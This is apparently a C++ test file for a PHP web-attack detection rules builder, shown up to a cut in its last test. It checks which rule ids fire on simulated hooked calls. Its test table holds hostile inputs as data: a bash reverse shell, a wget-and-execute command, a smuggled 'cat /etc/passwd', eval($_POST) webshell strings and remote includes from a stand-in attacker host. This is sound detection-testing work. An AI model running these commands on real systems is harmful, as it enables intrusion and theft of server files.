// The rules builder end to end: the sample ruleset built, loaded and checked call by call in both
// database forms, bad rulesets, the command line and the lock.
#include <gtest/gtest.h>

#include <dirent.h>
#include <fcntl.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#include <yaml-cpp/yaml.h>

#include <chrono>
#include <cstdio>
#include <cstring>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "lib/util/fixed_paths.h"
#include "tests/support/scratch_dir.h"
#include "tools/rules-build/compile.h"
#include "tools/rules-build/ruleset.h"
#include "zarp/danger.h"
#include "zarp/dbguard.h"
#include "zarp/engine.h"
#include "zarp/pd_database.h"
#include "zarp/request.h"
#include "zarp/rules.h"

// Drives the builder's stages (read, check, compile, write) in process through build(), then loads
// the files into the library and compares the rule id that a simulated hooked call reports. The
// library keeps its loaded copy, current script, tenant and parameters in process-wide state, as
// g_entries and g_groups do here. So start() must follow a build, a loaded copy is freed before
// the next start(), and TearDown resets the rest. The failure tests compare exact messages and
// snapshots of the output directory. The command line is tested by spawning the tool, and the lock
// by a forked reader.
extern char **environ;

namespace {

namespace rules_build = zarp::rules_build;
using zarp::testing::scratch_dir;

const std::string kSampleRules = std::string(ZARP_TEST_SOURCE_DIR) + "/rules";

// ---- helpers ------------------------------------------------------------------

// Reads, checks, compiles and writes a ruleset; the problems, one a line.
std::string build(const std::string &path, const std::string &out_dir, bool write = true) {
  // A stage runs only while the problem list is empty, so the returned text comes from the first
  // stage that failed and later stages never see a broken ruleset. An empty string means success,
  // which is what the callers compare with. With write false, out_dir is not used.
  rules_build::ruleset rs;
  rules_build::problems p;
  rules_build::read_ruleset_path(path, &rs, &p);
  if (p.empty()) rules_build::check_ruleset(rs, true, &p);
  rules_build::build_outputs o;
  if (p.empty()) rules_build::compile_ruleset(rs, &o, &p);
  if (p.empty() && write) rules_build::write_outputs(o, out_dir, &p);
  std::string all;
  for (const std::string &m : p.messages) all += m + "\n";
  return all;
}

// Every file below dir with its size and a hash of its content, to show that
// nothing changed.
void snapshot(const std::string &dir, std::map<std::string, std::string> *out) {
  // A directory that does not exist adds nothing, so its snapshot is an empty map and not an
  // error.
  DIR *d = ::opendir(dir.c_str());
  if (d == nullptr) return;
  while (const dirent *e = ::readdir(d)) {
    const std::string name = e->d_name;
    if (name == "." || name == "..") continue;
    const std::string p = dir + "/" + name;
    struct stat st;
    // lstat does not follow symbolic links, so a link to a directory is not descended into and
    // cannot lead the walk out of the tree or round in a loop.
    if (::lstat(p.c_str(), &st) != 0) continue;
    // Directories are recorded too, so an empty one left behind by a failed build changes the
    // snapshot. The mode test also uses the "<dir>" value to choose which mode it expects.
    if (S_ISDIR(st.st_mode)) {
      (*out)[p] = "<dir>";
      snapshot(p, out);
    } else {
      // The value is size, slash, hash. std::hash need only be stable within one run of the
      // program, which is enough because the snapshots compared are taken by the same process.
      const std::string bytes = scratch_dir::read(p);
      (*out)[p] =
          std::to_string(bytes.size()) + "/" + std::to_string(std::hash<std::string>()(bytes));
    }
  }
  ::closedir(d);
}

// The directory itself is not among the keys, only what lies below it, so a test that cares about
// the top directory has to stat it separately.
std::map<std::string, std::string> snapshot(const std::string &dir) {
  std::map<std::string, std::string> m;
  snapshot(dir, &m);
  return m;
}

// The status stays -1 when the tool could not be spawned or was ended by a signal. No exit status
// has that value, so such a run cannot pass for an expected result.
struct run_result {
  int status = -1;
  std::string err;
};

// Runs the tool with args; its standard error is captured.
run_result run_tool(const std::vector<std::string> &args, const scratch_dir &tmp) {
  const std::string err_path = tmp.file("stderr");
  // posix_spawn wants an array of writable char pointers that ends in a null pointer. The array
  // only points into tool and copy, so both strings and the vector must stay alive and unchanged
  // until the spawn returns.
  std::vector<char *> argv;
  std::string tool = ZARP_RULES_BUILD_TOOL;
  argv.push_back(tool.data());
  std::vector<std::string> copy = args;
  for (std::string &a : copy) argv.push_back(a.data());
  argv.push_back(nullptr);
  posix_spawn_file_actions_t fa;
  posix_spawn_file_actions_init(&fa);
  // The child opens the file as its descriptor 2. O_TRUNC drops the output of an earlier run with
  // the same scratch directory, so err holds the messages of this run only.
  posix_spawn_file_actions_addopen(&fa, 2, err_path.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
  // Standard output is discarded, so the text printed by --help and --version is not checked, only
  // their exit status.
  posix_spawn_file_actions_addopen(&fa, 1, "/dev/null", O_WRONLY, 0);
  pid_t pid = 0;
  run_result r;
  if (posix_spawn(&pid, tool.c_str(), &fa, nullptr, argv.data(), environ) == 0) {
    int st = 0;
    ::waitpid(pid, &st, 0);
    r.status = WIFEXITED(st) ? WEXITSTATUS(st) : -1;
  }
  posix_spawn_file_actions_destroy(&fa);
  r.err = scratch_dir::read(err_path);
  return r;
}

// ---- the worker -----------------------------------------------------------------

std::map<std::string, const zarp_pd_func *> g_entries;
// Filled by the fixtures' SetUp. For a name missing here call() passes group key 0, and with the
// rules region it treats the function as not hooked.
std::map<std::string, char> g_groups;  // function name to its group letter

// Keeps the pointer and not a copy of the entry, which is why start() clears and refills the map
// after each load and TearDown empties it.
void collect_entry(const char *name, const char *, int, int, const zarp_pd_func *entry) {
  if (name != nullptr) g_entries[name] = entry;
}

// The sample ruleset built at the library's fixed paths and loaded.
class SampleRules : public ::testing::Test {
 protected:
  // The output tree is removed first so that a file left by an earlier test, such as another
  // whitelist or signature database, cannot influence this one.
  void SetUp() override {
    scratch_dir::remove_tree(zarp_path_opts_dir);
    ASSERT_EQ(build(kSampleRules, zarp_path_opts_dir), "");
    // build() keeps its ruleset to itself, so the rules are read a second time just to learn each
    // function's group letter, which call() needs as the group key. The problems are not looked at
    // because the same path has just been built without any.
    rules_build::ruleset rs;
    rules_build::problems p;
    rules_build::read_ruleset_path(kSampleRules, &rs, &p);
    for (const rules_build::function_def &f : rs.functions) g_groups[f.name] = f.group;
  }
  // Undoes each piece of process-wide state a test may have set, whether or not it did. Tests free
  // the global copy at the end of a pass and it is freed again here, so this depends on a repeated
  // free being harmless.
  void TearDown() override {
    zarp_free_global_copy();
    zarp_set_cur_php_fname(nullptr, nullptr, 1);
    zarp_set_tenant(nullptr);
    zarp_free_func_params_new();
    zarp_reset_logger_rce();
    zarp_set_malware_directory_config(nullptr);
    g_entries.clear();
    scratch_dir::remove_tree(zarp_path_opts_dir);
  }

  // Loads the rules; without the signature database the rules region is used.
  void start(bool signature_database, const char *app_id = nullptr) {
    // Deleting the file is what selects the rules region. It stays deleted until the next build,
    // so a test covering both forms must start with the signature database first: after
    // start(false), start(true) would find no database and fail its version check.
    if (!signature_database) ::unlink(zarp_path_pd_db_secondary);
    const zarp_copy_options options{.rules_path = nullptr, .app_id = app_id};
    ASSERT_EQ(zarp_make_global_copy(&options), zarp_copy_loaded);
    ASSERT_EQ(zarp_get_database_version(), signature_database ? 1 : 0);
    // The number is the db_signature setting of the ruleset. A new ruleset used with this fixture
    // must carry the same value, or each start() reports a failure.
    EXPECT_EQ(zarp_get_current_db_sig(), 2026122101);
    g_entries.clear();
    zarp_pd_database_func_foreach(collect_entry);
  }

  static void script(const std::string &name) { zarp_set_cur_php_fname(name.c_str(), nullptr, 0); }

  // Leaves the script set after the check, so a call() that follows runs in the script that was
  // just requested. The whitelist test relies on this.
  static zarp_check_result request(const std::string &name) {
    script(name);
    zarp_check_result r{};
    zarp_check_chain_rinit(&r, 0, 0, 'R', name.c_str());
    return r;
  }

  // One hooked call; the subject is the first parameter, the group key the
  // function's group, as the host passes them.
  static zarp_check_result call(const std::string &func, const std::vector<std::string> &params,
                                int min_level = 0, int key = -1) {
    // Parameters pile up in the library until they are freed. Without this step a rule on the
    // second parameter could match a value left from the previous call.
    zarp_free_func_params_new();
    for (const std::string &v : params) zarp_add_func_param_new(v.c_str(), v.size(), nullptr);
    std::string subject = params.empty() ? "" : params[0];
    // Only a negative key means "look up the group". Zero is a real argument, used by cases that
    // want a call with no group of its own.
    if (key < 0) key = g_groups.contains(func) ? g_groups[func] : 0;
    // Zero-initialised, so a function that is not hooked returns rule_id 0 and detected 0, the
    // same as a call on which no rule fired.
    zarp_check_result r{};
    // The loaded library decides which form is checked, not the test. The signature database is
    // asked through the function's own entry, the rules region by function name.
    if (zarp_get_database_version() == 1) {
      const auto it = g_entries.find(func);
      if (it == g_entries.end()) return r;  // not hooked
      zarp_pd_database_check(&r, it->second, subject.data(), subject.size(), 0, min_level, key);
    } else {
      // The region form is not checked through g_entries, so g_groups stands in for the list of
      // hooked functions.
      if (!g_groups.contains(func)) return r;
      zarp_check_chain(nullptr, &r, 0, func.c_str(), subject.data(), subject.size(), min_level,
                       key);
    }
    return r;
  }
};

// The two forms hold separate rules with separate ids, so a call has two expectations and they may
// disagree. Opening an uploads .php file for writing gives 5204 with the signature database and 0
// with the rules region.
struct call_case {
  const char *script;
  const char *func;
  std::vector<std::string> params;
  int sig_rule;     // expected with the signature database, 0: none
  int region_rule;  // expected with the rules region
};

// Evaluating a nested unpacking call is covered by a rule in each form: 5001 and 1001.
const std::string kPacked = "eval(gzinflate(base64_decode('80jNycnXUSjPL8pJUQQA')));";
// A long encoded literal that is only assigned. The signature database reports it as 5002, while
// the rules region has no rule that fires, hence the 0 in its case.
const std::string kLongLiteral =
    "$x=base64_decode('"
    "ZXZhbCgkX1BPU1RbImNtZCJdKTsgZWNobyAnb2snOyBleGl0OyBldmFsKCRfUE9TVFsiY21kIl0pOw==');";

// Many firing cases have a quiet neighbour that differs in one respect, to show what the rule
// depends on. fopen on an uploaded .php file fires with mode "w" but not with "rb", and the same
// proc_open command is quiet in index.php but fires 7001 in wp-login.php. When adding a case, put
// the value to be judged first, because call() uses the first parameter as the subject.
const call_case kCalls[] = {
    // Code evaluation.
    {"/var/www/html/index.php", "eval", {kPacked}, 5001, 1001},
    {"/var/www/html/index.php", "eval", {kLongLiteral}, 5002, 0},
    {"/var/www/html/index.php", "assert", {"@eval($_POST['c']);"}, 5003, 1002},
    {"/var/www/html/index.php", "eval", {"return 1 + 2;"}, 0, 0},
    {"/var/www/html/index.php", "eval", {"echo '$_POST[\"a\"] is quoted';"}, 0, 0},
    {"/var/www/html/index.php",
     "eval",
     {"use \\LightnCandy\\SafeString; eval($_POST['x']);"},
     0,
     1002},
    // Shell execution.
    {"/var/www/html/index.php", "system", {"uname -a"}, 5101, 2001},
    {"/var/www/html/index.php", "exec", {"ls; cat /etc/passwd"}, 5101, 2001},
    {"/var/www/html/index.php",
     "shell_exec",
     {"bash -c 'bash -i >& /dev/tcp/10.0.0.1/4444 0>&1'"},
     5101,
     2001},
    {"/var/www/html/index.php",
     "popen",
     {"wget http://x.example/s.sh -O /tmp/s.sh; sh /tmp/s.sh", "r"},
     5102,
     2002},
    {"/var/www/html/index.php", "proc_open", {"/usr/bin/convert -version"}, 0, 0},
    {"/var/www/html/index.php", "system", {"identify -format %w img.png"}, 0, 0},
    // Inclusion.
    {"/var/www/html/index.php", "include", {"php://input"}, 5201, 3001},
    {"/var/www/html/index.php",
     "require_once",
     {"data:text/plain;base64,PD9waHAgcGhwaW5mbygpOw=="},
     5201,
     3001},
    {"/var/www/html/index.php",
     "include",
     {"phar:///var/www/html/wp-content/uploads/a.jpg/x.php"},
     5201,
     3001},
    {"/var/www/html/index.php", "include", {"http://shell-drop.example/x.txt"}, 5202, 3001},
    {"/var/www/html/index.php", "include", {"/tmp/sess_abc.php"}, 5203, 3002},
    {"/var/www/html/index.php",
     "include",
     {"/var/www/html/wp-content/uploads/2024/05/x.php"},
     5203,
     3002},
    {"/var/www/html/index.php",
     "include",
     {"/var/www/html/wp-content/uploads/wpo-cache/p.php"},
     5203,
     0},
    {"/var/www/html/index.php", "include", {"/var/www/html/wp-includes/version.php"}, 0, 0},
    {"/var/www/html/index.php", "fopen", {"/var/www/html/wp-content/uploads/x.php", "w"}, 5204, 0},
    {"/var/www/html/index.php", "fopen", {"/var/www/html/wp-content/uploads/x.php", "rb"}, 0, 0},
    // Mail through a raw socket, and a blacklisted host.
    {"/var/www/html/index.php", "fsockopen", {"mx.example.org", "25"}, 5301, 4001},
    {"/var/www/html/index.php", "stream_socket_client", {"smtp.example.org:587"}, 5301, 4001},
    {"/var/www/html/index.php", "fsockopen", {"api.example.org", "443"}, 0, 0},
    {"/var/www/html/index.php",
     "file_get_contents",
     {"https://www.shell-drop.example/p.txt"},
     5401,
     0},
    {"/var/www/html/index.php", "file_get_contents", {"https://api.wordpress.org/x"}, 0, 0},
    // Per-script rules: WordPress entry points and uploads.
    {"/var/www/html/wp-login.php", "proc_open", {"/usr/bin/convert -version"}, 7001, 7001},
    {"/var/www/html/wp-content/uploads/x.php", "eval", {"return 1;"}, 7002, 7002},
    {"/var/www/html/wp-admin/async-upload.php",
     "move_uploaded_file",
     {"/tmp/phpA1b2", "/var/www/html/wp-content/uploads/2024/shell.php"},
     7003,
     7003},
    // Whitelisted for the core updater, and a known-good file.
    {"/var/www/html/wp-admin/update-core.php", "include", {"/tmp/wordpress/version.php"}, 0, 0},
    {"/var/www/html/wp-admin/includes/class-pclzip.php", "include", {"/tmp/pclzip/a.php"}, 5203, 0},
};

TEST_F(SampleRules, EachCallFiresItsRuleInBothForms) {
  // The order matters: start(false) removes the database file that start(true) needs.
  for (bool sigdb : {true, false}) {
    SCOPED_TRACE(sigdb ? "signature database" : "rules region");
    start(sigdb);
    for (const call_case &c : kCalls) {
      SCOPED_TRACE(std::string(c.func) + "(" + c.params[0] + ") in " + c.script);
      script(c.script);
      const zarp_check_result r = call(c.func, c.params);
      const int want = sigdb ? c.sig_rule : c.region_rule;
      EXPECT_EQ(r.rule_id, want);
      // The flag must agree with the id, so a result that names a rule without being marked as
      // detected, or the reverse, fails as well.
      EXPECT_EQ(r.detected, want != 0 ? 1 : 0);
    }
    // Frees this form's copy so that the next start() loads the other form afresh.
    zarp_free_global_copy();
  }
}

TEST_F(SampleRules, RequestStartAndApplicationWhitelist) {
  for (bool sigdb : {true, false}) {
    SCOPED_TRACE(sigdb ? "signature database" : "rules region");
    // The application id selects which application whitelist the worker reads, so the exemption
    // checked below exists only in a worker started with it.
    start(sigdb, "1001");
    const zarp_check_result r = request("/var/www/html/wp-content/uploads/2024/05/s.php");
    // The same rule name is expected from both forms, while the number depends on the form.
    EXPECT_EQ(r.rule_id, sigdb ? 5205 : 3004);
    EXPECT_STREQ(r.rule_name, "uploaded-script-requested");
    EXPECT_EQ(request("/var/www/html/wp-content/uploads/2024/05/photo.jpg").rule_id, 0);
    // The application's whitelist exempts the file manager from every rule.
    request("/var/www/html/wp-content/plugins/wp-file-manager/lib/php/connector.minimal.php");
    // The command is the one that fires from index.php just below. It is quiet here because
    // request() left the whitelisted connector as the current script.
    EXPECT_EQ(call("system", {"uname -a"}).rule_id, 0);
    request("/var/www/html/index.php");
    // The counterpart: same worker, same application and same command, but another script. It
    // shows that the exemption belongs to the script and does not switch the rules off for the
    // whole application.
    EXPECT_EQ(call("system", {"uname -a"}).rule_id, sigdb ? 5101 : 2001);
    zarp_free_global_copy();
  }
}

TEST_F(SampleRules, DangerMarkedIncludeFires) {
  scratch_dir site("site");
  const std::string markers = site.path() + "/markers";
  ASSERT_EQ(::mkdir(markers.c_str(), 0755), 0);
  const std::string bad = site.write("dropper.php", "<?php ?>");
  // A SHA-256 digest in hexadecimal takes 64 characters, plus one for the terminating zero.
  char digest[65] = {};
  // The digest is taken over the path of the file, not its content. The empty file of that name in
  // the marker directory is what marks the path, so the text written to dropper.php plays no part.
  zarp_make_sha256_ex(bad.data(), bad.size(), digest);
  site.write(std::string("markers/") + digest, "");
  zarp_set_malware_directory_config(markers.c_str());
  // A checkout under a temporary directory puts the site there too, where the
  // sample's include-of-a-temporary-file rule (listed before the marker rule)
  // fires first on every include.
  const bool under_temp = site.path().rfind("/tmp/", 0) == 0 ||
                          site.path().rfind("/var/tmp/", 0) == 0 ||
                          site.path().rfind("/dev/shm/", 0) == 0;
  for (bool sigdb : {true, false}) {
    start(sigdb);
    request(site.file("index.php"));
    const int temp_rule = sigdb ? 5203 : 3002;
    EXPECT_EQ(call("include", {bad}).rule_id, under_temp ? temp_rule : sigdb ? 90201 : 3003);
    // The control case: this path has no marker, so outside the temporary directories the include
    // must be quiet.
    EXPECT_EQ(call("include", {site.file("index.php")}).rule_id, under_temp ? temp_rule : 0);
    zarp_free_global_copy();
  }
}

// The recorded calls of a benign site: every rule that fires is a false positive.
TEST_F(SampleRules, QuietOnRecordedBenignCalls) {
  const char *trace = ZARP_BENIGN_CALLS;
  // The recording is optional. Without it the test is reported as skipped and not as passed.
  if (::access(trace, R_OK) != 0) GTEST_SKIP() << "no recorded calls at " << trace;
  const std::string cmd = std::string("xz -dc ") + trace;
  FILE *in = ::popen(cmd.c_str(), "r");
  ASSERT_NE(in, nullptr);
  struct call_rec {
    std::string func, script;
    std::vector<std::string> params;
  };
  std::vector<call_rec> calls;
  char *line = nullptr;
  size_t cap = 0;
  // Each line is parsed as a YAML document of its own, with the keys func, script and params.
  // getline reuses and enlarges one buffer, so the values are copied into the record before the
  // next read and the buffer is freed once after the loop.
  while (::getline(&line, &cap, in) > 0) {
    const YAML::Node n = YAML::Load(line);
    call_rec c{n["func"].as<std::string>(), n["script"].as<std::string>(), {}};
    for (const auto &p : n["params"]) c.params.push_back(p.as<std::string>());
    calls.push_back(std::move(c));
  }
  std::free(line);
  ::pclose(in);
  // The exit status of xz is not looked at, so this count is what tells a full recording from a
  // failed or truncated one. With no calls the loops below would find no false positive and the
  // test would pass without testing anything.
  ASSERT_GT(calls.size(), 80000u);
  for (bool sigdb : {true, false}) {
    start(sigdb);
    std::map<int, int> fired;
    for (const call_rec &c : calls) {
      script(c.script);
      const zarp_check_result r = call(c.func, c.params);
      if (r.detected) {
        ++fired[r.rule_id];
        // Does not stop the test, so one run lists each false positive, and the summary below
        // gives the number of distinct rules behind them.
        ADD_FAILURE() << r.rule_id << " fired on " << c.func << "(" << c.params[0] << ")";
      }
    }
    std::printf("%s: %zu calls, %zu rules fired\n", sigdb ? "signature database" : "rules region",
                calls.size(), fired.size());
    zarp_free_global_copy();
  }
}

// ---- each rule kind on a small ruleset -------------------------------------------------

const char kSmallRules[] = R"(
settings: {db_signature: 2026122101, whitelist_version: 3}
groups: [{id: A}, {id: B, always: true}]
functions: [{name: f1, group: A}, {name: f2, group: B}]
path_exclusions: ['^/x/']
false_positive_paths: [/srv/safe]
signature_rules:
  - {id: 101, name: a, functions: [f1], match: [{in: param1, hs: zz}], evidence: [excluded_param]}
  - {id: 102, name: a, functions: [f1], match: [{in: param1, hs: yy}], evidence: [no_excluded_param]}
  - {id: 103, name: a, functions: [f1], match: [{in: param1, hs: ww}],
     evidence: [script_not_excluded]}
  - {id: 104, name: a, level: 5, functions: [f1], match: [{in: subject, hs: lvl}]}
  - {id: 105, name: a, group: A, functions: [f1, f2], match: [{in: subject, hs: grp}]}
  - {id: 106, name: a, functions: [f1], match: [{in: subject, hs: conf, confirm: 'conf!'}]}
  - {id: 107, name: a, functions: [f1], match: [{in: script, hs: '\.phtml$', caseless: true}]}
  - {id: 108, name: a, functions: [f1], match: [{in: params, hs: pp1}, {in: param0, hs: pp2}]}
rules:
  - {id: 201, name: a, groups: [A], functions: [f1], subject: {first_char: '#'}, mark: final}
  - {id: 202, name: a, groups: [B], subject: {prefix: pre}, param1: {prefix: p1}, mark: final}
  - {id: 203, name: a, groups: [A], params: {pattern: qq}, fp_paths: params, mark: final}
  - {id: 204, name: a, groups: [A], level: 5, subject: {prefix: lvl}, mark: final}
  - {id: 205, name: a, groups: [A], subject: {pattern: idx}, fp_index: own}
  - {id: 206, name: a, groups: [A], subject: {prefix: sfx}, script: {suffix: .inc}, mark: final}
false_positives:
  - index: own
    scripts: [{script: s.php, accept: [{pattern: idx-ok}]}]
script_rules:
  - all_scripts: true
    rules: [{id: 301, name: a, subject: {prefix: star}, mark: final}]
  - tenant_scripts: [{tenant: "77", script: /t/a.php}]
    rules: [{id: 302, name: a, subject: {prefix: ten}, mark: final}]
whitelists:
  - scripts: [{script: /w.php, rules: [101, 201, 301]}]
)";

struct kind_case {
  const char *script;
  const char *func;
  std::vector<std::string> params;
  int sig_rule;  // expected with the signature database
  int region_rule;
  // A rule takes part when its level is at least this value. Rules 104 and 204 have level 5, so
  // "lvl" fires them at 5 and fires nothing at 6.
  int min_level = 0;
  // Function f2 belongs to group B, so with -1 the subject "grp" does not reach rule 105 of group
  // A, while an explicit 'A' makes it fire.
  int key = -1;  // -1: the function's group
};

// Parameters count from zero: param0 is the first. Rule 108 wants pp1 in some parameter and pp2 in
// param0, so (pp2, pp1) fires and (pp1, pp2) does not. Rule 202 fires with key 0 because its group
// B is marked always. The /w.php cases repeat calls that fire 101, 201 and 301 from /a.php, so a 0
// there comes from the whitelist and not from a failed match.
const kind_case kKinds[] = {
    // Path exclusions as evidence, each way.
    {"/a.php", "f1", {"/x/file", "zz"}, 101, 0},
    {"/a.php", "f1", {"/y/file", "zz"}, 0, 0},
    {"/a.php", "f1", {"/y/file", "yy"}, 102, 0},
    {"/a.php", "f1", {"/x/file", "yy"}, 0, 0},
    {"/a.php", "f1", {"/y/file", "ww"}, 103, 0},
    {"/x/a.php", "f1", {"/y/file", "ww"}, 0, 0},
    // Levels and group keys.
    {"/a.php", "f1", {"lvl"}, 104, 204, 5},
    {"/a.php", "f1", {"lvl"}, 0, 0, 6},
    {"/a.php", "f2", {"grp"}, 0, 0},
    {"/a.php", "f2", {"grp"}, 105, 0, 0, 'A'},
    {"/a.php", "f1", {"prex", "p1x"}, 0, 202, 0, 0},
    {"/a.php", "f1", {"prex", "p2x"}, 0, 0, 0, 0},
    // Confirmation anchored at the start of the text; caseless script pattern.
    {"/a.php", "f1", {"conf!x"}, 106, 0},
    {"/a.php", "f1", {"xconf!"}, 0, 0},
    {"/A.PHTML", "f1", {"abc"}, 107, 0},
    // Every pattern of a rule must match.
    {"/a.php", "f1", {"pp2", "pp1"}, 108, 0},
    {"/a.php", "f1", {"pp1", "pp2"}, 0, 0},
    // Subject tests, false-positive paths and the rule's own index.
    {"/a.php", "f1", {"#x"}, 0, 201},
    {"/a.php", "f2", {"#x"}, 0, 0, 0, 'A'},
    {"/a.php", "f1", {"/tmp/qq.txt"}, 0, 203},
    {"/a.php", "f1", {"/srv/safe/qq.txt"}, 0, 0},
    {"/a.php", "f1", {"idx-bad"}, 0, 205},
    {"/srv/s.php", "f1", {"idx-ok"}, 0, 0},
    {"/a.inc", "f1", {"sfx"}, 0, 206},
    {"/a.php", "f1", {"sfx"}, 0, 0},
    // Per-script rules: every script, and a tenant's script.
    {"/a.php", "f1", {"star"}, 301, 301},
    {"/t/a.php", "f1", {"ten"}, 0, 0},
    // The version 3 whitelist.
    {"/w.php", "f1", {"/x/file", "zz"}, 0, 0},
    {"/w.php", "f1", {"#x"}, 0, 0},
    {"/w.php", "f1", {"star"}, 0, 0},
};

// Replaces the sample build but inherits TearDown, start() and call(), so the small ruleset runs
// through the same checks as the sample.
class SmallRules : public SampleRules {
 protected:
  void SetUp() override {
    scratch_dir::remove_tree(zarp_path_opts_dir);
    scratch_dir tmp("small");
    ASSERT_EQ(build(tmp.write("small.yaml", kSmallRules), zarp_path_opts_dir), "");
    // Written by hand, so it must agree with the functions line of kSmallRules. A function added
    // there also needs its letter here.
    g_groups = {{"f1", 'A'}, {"f2", 'B'}};
  }
};

TEST_F(SmallRules, EachRuleKindFiresWhereItShould) {
  for (bool sigdb : {true, false}) {
    SCOPED_TRACE(sigdb ? "signature database" : "rules region");
    start(sigdb);
    for (const kind_case &c : kKinds) {
      SCOPED_TRACE(std::string(c.func) + "(" + c.params[0] + ") in " + c.script);
      script(c.script);
      EXPECT_EQ(call(c.func, c.params, c.min_level, c.key).rule_id,
                sigdb ? c.sig_rule : c.region_rule);
    }
    // The table already made this call in the same script with no tenant set and expected 0. With
    // tenant 77, rule 302 has to fire, in both forms.
    zarp_set_tenant("77");
    zarp_set_cur_php_fname("/t/a.php", nullptr, 1);
    EXPECT_EQ(call("f1", {"ten"}).rule_id, 302);
    // The table of the next pass expects no tenant, so it must not be left set.
    zarp_set_tenant(nullptr);
    zarp_free_global_copy();
  }
}

// A worker that loaded the per-script list of one build and maps a rule set
// only after the next build was written still finds the rules of its script.
TEST_F(SmallRules, RuleSetsKeepTheirNamesAcrossBuilds) {
  // Both builds share these lines and differ only in the order of the two script entries that
  // follow.
  const std::string head =
      "settings: {db_signature: 2026122101}\n"
      "groups: [{id: A}]\n"
      "functions: [{name: f1, group: A}]\n"
      "script_rules:\n";
  const std::string a =
      "  - scripts: [/a.php]\n"
      "    rules: [{id: 701, name: a, subject: {prefix: aaa}, mark: final}]\n";
  const std::string b =
      "  - scripts: [/b.php]\n"
      "    rules: [{id: 702, name: b, subject: {prefix: bbb}, mark: final}]\n";
  scratch_dir tmp("sets");
  ASSERT_EQ(build(tmp.write("r.yaml", head + a + b), zarp_path_opts_dir), "");
  // Loads the per-script list of the first build. The rules of /a.php have not been needed yet,
  // because no script has been set.
  start(false);
  // Overwrites the files under the running worker with the entries swapped. If rule sets were
  // named by their position, the loaded list would now lead /a.php to the set of /b.php.
  ASSERT_EQ(build(tmp.write("r.yaml", head + b + a), zarp_path_opts_dir), "");
  script("/a.php");
  // The prefix "aaa" occurs only in the rule of /a.php, so reaching the wrong set would give 0
  // here.
  EXPECT_EQ(call("f1", {"aaa"}).rule_id, 701);
  zarp_free_global_copy();
}

// ---- bad rulesets ------------------------------------------------------------------

struct bad_case {
  const char *name;
  const char *yaml;
  const char *messages;  // exact, each line prefixed by the file name
};

const bad_case kBad[] = {
    {"not yaml", "rules: [\n", ":2: not valid YAML: end of sequence flow not found\n"},
    {"unknown top key", "rulez: []\n", ":1: unknown key \"rulez\"\n"},
    {"unknown rule key and wrong type",
     "groups: [{id: E}]\n"
     "rules:\n"
     "  - id: 10\n"
     "    name: a\n"
     "    groups: [E]\n"
     "    paterns: x\n"
     "  - id: 11\n"
     "    name: b\n"
     "    groups: [E]\n"
     "    level: high\n",
     ":6: rule: unknown key \"paterns\"\n"
     ":10: rule 11: expected an integer from -2147483648 to 2147483647, not \"high\"\n"},
    {"duplicate id and missing group",
     "groups: [{id: E}]\n"
     "rules:\n"
     "  - {id: 10, name: a, groups: [E]}\n"
     "  - {id: 10, name: b, groups: [Q]}\n",
     ":4: rule 10: duplicate rule id (first at FILE:3)\n"
     ":4: rule 10: group Q is not defined\n"},
    {"pcre refuses",
     "groups: [{id: E}]\n"
     "rules:\n"
     "  - id: 12\n"
     "    name: a\n"
     "    groups: [E]\n"
     "    params: {pattern: 'eval\\s*('}\n",
     ":6: rule 12: params: PCRE refuses pattern \"eval\\s*(\": missing ) at offset 8\n"},
    {"hyperscan refuses",
     "groups: [{id: E}]\n"
     "functions: [{name: eval, group: E}]\n"
     "signature_rules:\n"
     "  - id: 13\n"
     "    name: a\n"
     "    functions: [eval]\n"
     "    match: [{in: param0, hs: '(?<=a)b'}]\n",
     ":7: rule 13: Hyperscan refuses pattern \"(?<=a)b\": Zero-width assertions are not "
     "supported.\n"},
    {"missing references",
     "groups: [{id: E}]\n"
     "functions: [{name: eval, group: E}]\n"
     "signature_rules:\n"
     "  - {id: 14, name: a, functions: [evall], evidence: [mail]}\n"
     "signature_exclusions:\n"
     "  - {name: x, functions: [eval], evidence: [mail], disables: [99]}\n"
     "whitelists:\n"
     "  - scripts: [{script: /a.php, rules: [98]}]\n",
     ":4: rule 14: function \"evall\" is not defined\n"
     ":6: exclusion x: disables rule 99, which is not a signature rule\n"
     ":8: whitelist: rule 98 is not defined\n"},
    {"domain blacklist",
     "domain_blacklist:\n"
     "  - a.example\n"
     "  - Evil.example\n"
     "  - a.example\n",
     ":4: domain_blacklist: \"a.example\" is listed twice\n"
     ":3: domain_blacklist: write \"Evil.example\" in lower case\n"},
    {"aliases expanding to millions of nodes",
     "a: &a [x, x, x, x, x, x, x, x, x, x]\n"
     "b: &b [*a, *a, *a, *a, *a, *a, *a, *a, *a, *a]\n"
     "c: &c [*b, *b, *b, *b, *b, *b, *b, *b, *b, *b]\n"
     "d: &d [*c, *c, *c, *c, *c, *c, *c, *c, *c, *c]\n"
     "e: &e [*d, *d, *d, *d, *d, *d, *d, *d, *d, *d]\n"
     "f: &f [*e, *e, *e, *e, *e, *e, *e, *e, *e, *e]\n"
     "g: [*f, *f, *f, *f, *f, *f, *f, *f, *f, *f]\n",
     ":1: more than 1000000 nodes\n"},
    {"rule in no group", "rules: [{id: 15, name: a}]\n",
     ":1: rule 15: belongs to no group (\"groups\"), so it would never run\n"},
    {"ids the host would see as negative, an empty whitelist entry",
     "settings: {whitelist_version: 3}\n"
     "groups: [{id: E}]\n"
     "rules: [{id: 2147483648, name: a, groups: [E]}]\n"
     "whitelists:\n"
     "  - scripts: [{script: /a.php, rules: []}]\n",
     ":3: rule: expected an integer from 1 to 2147483647, not \"2147483648\"\n"
     ":5: whitelist: \"rules\" is empty (\"all\" names every rule)\n"},
    {"whitelist too big for version 3",
     "settings: {whitelist_version: 3}\n"
     "groups: [{id: E}]\n"
     "rules: [{id: 1, name: a, groups: [E]}]\n"
     "whitelists:\n"
     "  - scripts:\n"
     "    - {script: /a.php, rules: [1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, "
     "1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1]}\n",
     ":6: whitelist: entry does not fit whitelist version 3 (at most 32 rules, names below 4096 "
     "bytes)\n"},
};

TEST(RulesBuildBadInput, EachProblemIsReportedAndNothingIsWritten) {
  scratch_dir tmp("bad");
  const std::string out = tmp.file("out");
  // Starts from a good build, so that the comparison would also notice existing files being
  // changed or removed, not only new ones appearing.
  ASSERT_EQ(build(kSampleRules, out), "");
